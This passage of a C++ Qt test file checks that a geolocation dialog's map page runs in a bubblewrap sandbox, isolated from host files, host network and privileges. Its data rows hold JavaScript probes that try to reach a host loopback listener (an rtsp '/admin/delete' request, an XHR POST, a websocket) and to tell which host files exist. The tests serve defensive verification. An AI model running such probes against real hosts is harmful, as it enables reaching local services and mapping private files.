    service.scripts.insert(QStringLiteral("/map.js"),
                           attemptsThenDone(service.url(QString()).toString(), attempts, 3000));
    GeolocationDialog::setMapScriptUrl(service.url(QStringLiteral("/map.js")));
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    qputenv("HOME", savedHome);
    QVERIFY(dialog->pageBoxed());
    QTRY_VERIFY_WITH_TIMEOUT(service.anyRequestContains("what=done"), TestWaits::ms(30000));

    // The box, as the kernel shows it.
    const qint64 page = boxedPageProcess(dialog->pageProcessId());
    QVERIFY2(page > 0, "no page program runs in the box");
    const QString root = QStringLiteral("/proc/%1/root").arg(page);
    QVERIFY2(QFileInfo::exists(root + QLatin1String(LocationBox::kProgramInBox)),
             "the box's files cannot be looked at");
    // Namespaces of its own: network, processes, IPC, mounts and host name.
    for (const char *kind : {"net", "pid", "ipc", "mnt", "uts"}) {
        const QByteArray inBox = namespaceOf(QString::number(page), kind);
        QVERIFY2(!inBox.isEmpty(), kind);
        QVERIFY2(inBox != namespaceOf(QStringLiteral("self"), kind), kind);
    }
    // No capability in the box, and none to be had by starting a program (no new privileges). Run as
    // root the box is made without a user namespace (a chroot or a container refuses one), so there
    // that is what keeps root in.
    const QMap<QByteArray, QByteArray> status = statusOf(page);
    for (const char *set : {"CapInh", "CapPrm", "CapEff", "CapAmb"})
        QVERIFY2(status.contains(set) && status.value(set).toULongLong(nullptr, 16) == 0,
                 set + QByteArray(": ") + status.value(set));
    QCOMPARE(status.value("NoNewPrivs"), QByteArray("1"));
    if (::geteuid() == 0)
        QCOMPARE(namespaceOf(QString::number(page), "user"), namespaceOf(QStringLiteral("self"), "user"));
    QVERIFY(!QFileInfo::exists(root + secret));
    QVERIFY(!QFileInfo::exists(root + home.path()));
    QVERIFY(!QFileInfo::exists(root + QDir::homePath() + QStringLiteral("/.")) ||
            QDir::homePath() == QLatin1String("/"));
    QVERIFY(!QFileInfo::exists(root + QCoreApplication::applicationDirPath()));
    QVERIFY(!QFileInfo::exists(root + m_scripts.path()));
    QVERIFY(!QFileInfo::exists(root + QStringLiteral("/run/user")));
    QCOMPARE(QDir(root + QStringLiteral("/tmp"))
                 .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden)
                 .filter(QRegularExpression(QStringLiteral("^(?!\\.X11-unix$)"))),
             QStringList());

    // Nothing reached the host, nothing of the file came out.
    QCOMPARE(host.connections, 0);
    QVERIFY2(!service.anyRequestContains("PRIVATE-b0x3d"), "the home file reached the map server");
    QVERIFY(!service.anyRequestContains("what=media"));
    QVERIFY(!service.anyRequestContains("what=image"));
}

void TestGeolocationDialog::noRequestKindReachesAHostListener_data()
{
    // %1: an address on the host's loopback (host and port).
    QTest::addColumn<QString>("attempt");
    QTest::newRow("video rtsp") << QStringLiteral(
        "var v = document.createElement('video'); v.src = 'rtsp://%1/admin';"
        "document.documentElement.appendChild(v); v.play();");
    QTest::newRow("video rtsph") << QStringLiteral(
        "var v = document.createElement('video'); v.src = 'rtsph://%1/admin/delete?id=1';"
        "document.documentElement.appendChild(v); v.play();");
    QTest::newRow("audio rtspt") << QStringLiteral(
        "var v = document.createElement('audio'); v.src = 'rtspt://%1/admin'; "
        "document.documentElement.appendChild(v); v.play();");
    QTest::newRow("video http") << QStringLiteral(
        "var v = document.createElement('video'); v.src = 'http://%1/v.mp4'; "
        "document.documentElement.appendChild(v); v.play();");
    QTest::newRow("video source") << QStringLiteral(
        "var v = document.createElement('video'); var s = document.createElement('source');"
        "s.src = 'rtsph://%1/source'; v.appendChild(s); document.documentElement.appendChild(v); v.load();");
    QTest::newRow("xhr") << QStringLiteral(
        "var x = new XMLHttpRequest(); x.open('POST', 'http://%1/xhr', true); x.send('KBDPR:30');");
    QTest::newRow("image") << QStringLiteral("var i = new Image(); i.src = 'http://%1/image';");
    QTest::newRow("script") << QStringLiteral("var s = document.createElement('script'); s.src = "
                                              "'http://%1/script'; document.documentElement.appendChild(s);");
    QTest::newRow("frame") << QStringLiteral("var f = document.createElement('iframe'); f.src = "
                                             "'http://%1/frame'; document.documentElement.appendChild(f);");
    QTest::newRow("style") << QStringLiteral(
        "var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = 'http://%1/style';"
        "document.documentElement.appendChild(l);");
    QTest::newRow("websocket") << QStringLiteral("var w = new (window.WebSocket || Object)('ws://%1/ws');");
}

void TestGeolocationDialog::noRequestKindReachesAHostListener()
{
    // A listener on the host's loopback: whatever the page does to reach it (media by their own network
    // sources, requests, pictures, scripts, frames, style sheets, sockets), no connection arrives.
    QFETCH(QString, attempt);
    Listener host;
    QVERIFY(host.listen(QHostAddress::LocalHost));
    ScriptServer service;
    QVERIFY(service.listen());
    const QString body = attempt.arg(QStringLiteral("127.0.0.1:%1").arg(host.server.serverPort()));
    service.scripts.insert(QStringLiteral("/map.js"),
                           attemptsThenDone(service.url(QString()).toString(), body, 2000));
    GeolocationDialog::setMapScriptUrl(service.url(QStringLiteral("/map.js")));
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QTRY_VERIFY_WITH_TIMEOUT(service.anyRequestContains("what=done"), TestWaits::ms(30000));
    QCOMPARE(host.connections, 0);
    QCOMPARE(host.received, QByteArray());
}

void TestGeolocationDialog::pageCannotTellAPresentHostFileFromAMissingOne()
{
    // A host sound file and a name beside it that does not exist: every way a page has to look at them
    // (as media, with their events, duration and error; by request; as picture, script and frame) gives
    // the same answer for both, so the page learns nothing of which host files exist.
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    const QString present = folder.path() + QStringLiteral("/present.wav");
    {
        QFile file(present);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(waveSound());
    }
    const QString missing = folder.path() + QStringLiteral("/missing.wav");
    ScriptServer service;
    QVERIFY(service.listen());
    const QString attempts =
        QStringLiteral(
            "var look = function (name, path) {"
            "  var seen = [];"
            "  var note = function (text) { seen.push(text); };"
            "  try { var x = new XMLHttpRequest(); x.open('GET', path, false); x.send(null);"
            "    note('xhr ' + x.status + ' ' + x.responseText.length); } catch (e) { note('xhr ' + e.name); "
            "}"
            "  var m = document.createElement('audio'); document.documentElement.appendChild(m);"
            "  ['loadstart', 'loadedmetadata', 'canplay', 'error', 'stalled', 'suspend', 'abort', 'emptied']"
            "    .forEach(function (event) { m.addEventListener(event, function () {"
            "      note(event + ' ' + m.networkState + ' ' + m.readyState + ' ' + (m.error ? m.error.code : "
            "'-')"
            "        + ' ' + m.duration); }); });"
            "  m.src = path; try { m.load(); } catch (e) { note('load ' + e.name); }"
            "  var i = new Image(); i.onload = function () { note('image loaded'); };"
            "  i.onerror = function () { note('image error'); }; i.src = path;"
            "  var s = document.createElement('script'); s.onload = function () { note('script loaded'); };"
            "  s.onerror = function () { note('script error'); }; s.src = path; "
            "document.documentElement.appendChild(s);"
            "  setTimeout(function () {"
            "    note('final ' + m.networkState + ' ' + m.readyState + ' ' + (m.error ? m.error.code : '-') "
            "+ ' ' +"
            "      m.duration);"
            "    report('look-' + name, seen.sort().join(';'));"
            "  }, 1500);"
            "};"
            "look('present', '%1'); look('missing', '%2');")
            .arg(QUrl::fromLocalFile(present).toString(), QUrl::fromLocalFile(missing).toString());
    service.scripts.insert(QStringLiteral("/map.js"),
                           attemptsThenDone(service.url(QString()).toString(), attempts, 2500));
    GeolocationDialog::setMapScriptUrl(service.url(QStringLiteral("/map.js")));
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QTRY_VERIFY_WITH_TIMEOUT(service.anyRequestContains("what=look-present") &&
                                 service.anyRequestContains("what=look-missing"),
                             TestWaits::ms(30000));
    const auto bodyOf = [&service](const QByteArray &what) {
        const QByteArray request = service.requestsContaining("what=" + what).value(0);
        return request.mid(request.indexOf("\r\n\r\n") + 4);
    };
    QCOMPARE(bodyOf("look-present"), bodyOf("look-missing"));
}

void TestGeolocationDialog::withoutABoxTheDialogSaysWhyAndTypedPointsWork_data()
{
    // The box program (ORV_BWRAP): a missing one, one that refuses as bubblewrap does where the kernel
    // gives no namespaces, ones that end at once; and the real one on a display it cannot reach (over
    // TCP, as ssh -X forwards one). The reason is what the user reads after "The map cannot run here: ".
    QTest::addColumn<QString>("box");
    QTest::addColumn<QByteArray>("boxScript");
    QTest::addColumn<bool>("tcpDisplay");
    QTest::addColumn<QString>("reason");
    QTest::newRow("bubblewrap missing")
        << QStringLiteral("no-such-bwrap") << QByteArray() << false
        << QStringLiteral("the program bubblewrap (bwrap), which keeps it in a sandbox, is not installed");
    QTest::newRow("namespaces refused")
        << QStringLiteral("refusing-bwrap")
        << QByteArray("#!/bin/sh\necho 'bwrap: No permissions to creating new namespace, likely because the "
                      "kernel does not allow non-privileged user namespaces.' >&2\nexit 1\n")
        << false
        << QStringLiteral(
               "this system does not let programs make the sandbox the map runs in (as inside many "
               "containers and chroots)");
    QTest::newRow("chroot without a mount point")
        << QStringLiteral("chroot-bwrap")
        << QByteArray("#!/bin/sh\necho 'bwrap: Failed to make / slave: Invalid argument' >&2\nexit 1\n")
        << false
        << QStringLiteral("in a chroot, the sandbox it runs in needs the chroot's folder to be a mount point "
                          "(bind-mount the folder onto itself before entering it)");
    QTest::newRow("box refused otherwise")
        << QStringLiteral("failing-bwrap")
        << QByteArray(
               "#!/bin/sh\necho \"bwrap: Can't mount proc on /newroot/proc: Operation not permitted\" >&2\n"
               "exit 1\n")
        << false << QStringLiteral("its sandbox (bubblewrap) could not be set up on this system");
    QTest::newRow("box program is true")
        << QStringLiteral("true") << QByteArray() << false
        << QStringLiteral("its sandbox (bubblewrap) ended before the map showed");
    QTest::newRow("box program is false")
        << QStringLiteral("false") << QByteArray() << false
        << QStringLiteral("its sandbox (bubblewrap) ended before the map showed");
    QTest::newRow("display over TCP")
        << QString() << QByteArray() << true
        << QStringLiteral(
               "from its sandbox it can draw only on a display of this computer, and 127.0.0.1:%1.0 "
               "is reached over the network (as with ssh -X)");
}

void TestGeolocationDialog::withoutABoxTheDialogSaysWhyAndTypedPointsWork()
{
    // Where no box can be made the page runs with no network at all: the map script never loads (its
    // server sees nothing), one line under the map says in the user's words that the map cannot run here
    // and why (never that it stopped), and a point typed into the page's fields still reaches the guest.
    // Opening the dialog again tries the box again.
    QFETCH(QString, box);
    QFETCH(QByteArray, boxScript);
    QFETCH(bool, tcpDisplay);
    QFETCH(QString, reason);
    const QString realBox = LocationBox::boxProgram();
    if (box.isEmpty()) {
        if (realBox.isEmpty())
            QSKIP("bubblewrap is not installed here (scripts/setup installs it)");
        box = realBox;
    } else if (box == QLatin1String("true") || box == QLatin1String("false")) {
        box = QStandardPaths::findExecutable(box);
        QVERIFY(!box.isEmpty());
    } else {
        box = m_scripts.filePath(box);
    }
    if (!boxScript.isEmpty()) {
        QFile file(box);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(boxScript);
        file.close();
        QVERIFY(file.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    }
    // The environment and texts of this row, undone however it ends.
    const QByteArray display = qgetenv("DISPLAY");
    QTranslator english;
    QVERIFY(english.load(QStringLiteral(":/translations/orvanta_en.qm")));
    QCoreApplication::installTranslator(&english);
    const auto restore = qScopeGuard([&english, display] {
        QCoreApplication::removeTranslator(&english);
        qunsetenv("ORV_BWRAP");
        qputenv("DISPLAY", display);
        GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    });
    TcpDisplay forwarded;
    if (tcpDisplay) {
        const QRegularExpressionMatch local =
            QRegularExpression(QStringLiteral("^:(\\d+)(\\.\\d+)?$")).match(QString::fromLocal8Bit(display));
        if (!local.hasMatch())
            QSKIP("the test's own display is not a local one");
        if (!forwarded.listen(local.captured(1).toInt()))
            QSKIP("the display's TCP port is taken here");
        reason = reason.arg(local.captured(1));
        // By address: a minimal system may have no /etc/hosts to name localhost.
        qputenv("DISPLAY", QStringLiteral("127.0.0.1:%1.0").arg(local.captured(1)).toLocal8Bit());
    }
    ScriptServer service;
    QVERIFY(service.listen());
    service.scripts.insert(QStringLiteral("/map.js"), "Orvanta.SetCurrentPosition(3.25, 4.75);");
    GeolocationDialog::setMapScriptUrl(service.url(QStringLiteral("/map.js")));
    qputenv("ORV_BWRAP", QFile::encodeName(box));
    auto dialog = openDialog();
    QVERIFY(dialog->pageLoaded());
    QVERIFY(!dialog->pageBoxed());
    QVERIFY(dialog->pageProcessId() > 0);
    QLabel *why = dialog->findChild<QLabel *>(QStringLiteral("label_map_cannot_run"));
    QVERIFY(why);
    QVERIFY(why->isVisible());
    QCOMPARE(why->textFormat(), Qt::PlainText);
    QCOMPARE(why->text(), QStringLiteral("The map cannot run here: ") + reason +
                              QStringLiteral(". Type the latitude (纬度) and longitude (经度) at the bottom "
                                             "left instead; the set button sends them."));
    QVERIFY(!why->text().contains(QLatin1Char('\n')));
    QLabel *stopped = dialog->findChild<QLabel *>(QStringLiteral("label_map_stopped"));
    QVERIFY(!stopped || !stopped->isVisible());
    auto *set = dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set"));
    QVERIFY(why->geometry().right() < set->geometry().left());
    QVERIFY(why->geometry().bottom() < dialog->findChild<QWidget *>(QStringLiteral("widget_bkg"))->height());
    // The whole text fits the line's place.
    QVERIFY(why->heightForWidth(why->width()) <= why->height());
    QVERIFY(service.requests.isEmpty());
    QVERIFY(dialog->longitude() != 3.25);

#ifdef ORV_HAVE_XTEST
    XTestInput x;
    if (!x.isValid())
        QSKIP("no X server with the XTest extension: the page's window takes only real input");
    QTRY_VERIFY_WITH_TIMEOUT(dialog->pageContainer() != nullptr, TestWaits::ms(10000));
    QWidget *view = dialog->pageContainer();
    const auto type = [&x, view](const QPoint &at, const QString &text) {
        x.moveTo(view->mapToGlobal(at));
        x.click(1);
        x.key(QStringLiteral("Control_L"), true);
        x.tap(QStringLiteral("a"));
        x.key(QStringLiteral("Control_L"), false);
        for (const QChar c : text)
            x.tap(c == QLatin1Char('-')   ? QStringLiteral("minus")
                  : c == QLatin1Char('.') ? QStringLiteral("period")
                                          : QString(c));
    };
    type(QPoint(135, 424), QStringLiteral("-33.8688"));
    type(QPoint(300, 424), QStringLiteral("151.2093"));
    x.moveTo(view->mapToGlobal(QPoint(382, 424)));
    x.click(1);
    QTRY_VERIFY_WITH_TIMEOUT(dialog->longitude() == 151.2093 && dialog->latitude() == -33.8688,
                             TestWaits::ms(10000));
    QTest::mouseClick(set, Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines(), QStringList{QStringLiteral("GPS:str-151.209|-33.8688")},
                              TestWaits::ms(5000));
#else
    QSKIP("built without XTest: the page's window takes only real input");
#endif

    // Nothing of this is kept: once the box can be made, the next opening has its map in the box.
    dialog.reset();
    if (realBox.isEmpty())
        QSKIP("bubblewrap is not installed here (scripts/setup installs it)");
    qunsetenv("ORV_BWRAP");
    qputenv("DISPLAY", display);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    auto again = openDialog();
    QVERIFY(again->pageLoaded());
    QVERIFY(again->pageBoxed());
    QTRY_VERIFY_WITH_TIMEOUT(again->pageContainer() != nullptr, TestWaits::ms(10000));
    QLabel *none = again->findChild<QLabel *>(QStringLiteral("label_map_cannot_run"));
    QVERIFY(!none || !none->isVisible());
}

QTEST_MAIN(TestGeolocationDialog)
#include "tst_geolocationdialog.moc"
